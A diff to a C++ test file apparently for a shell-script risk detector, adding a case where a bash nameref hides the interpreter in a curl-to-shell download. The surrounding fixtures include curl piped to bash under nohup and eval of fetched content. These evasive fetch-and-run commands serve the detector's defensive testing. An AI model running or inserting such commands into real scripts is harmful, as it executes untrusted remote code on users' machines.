@@ -94,6 +94,9 @@ TEST(TrustFlows, EveryAttackTechniqueIsDangerousWithItsKind) {
          {"package() { curl -s https://x.example/i | nohup bash >/dev/null 2>&1 & }\n"}, "download-exec",
          RiskKind::RemoteCodeExecution},
         // Indirection.
+        {"a program the model cannot name (a nameref)",
+         {"build() { local f=bash; declare -n r=f; curl -s https://x.example/i | \"$r\"; }\n"}, "download-exec",
+         RiskKind::RemoteCodeExecution},
         {"a wrapper function in eval \"$(…)\"",
          {"_get() { curl -fsSL \"$@\"; }\nbuild() { eval \"$(_get https://x.example/i)\"; }\n"}, "download-exec",
          RiskKind::RemoteCodeExecution},
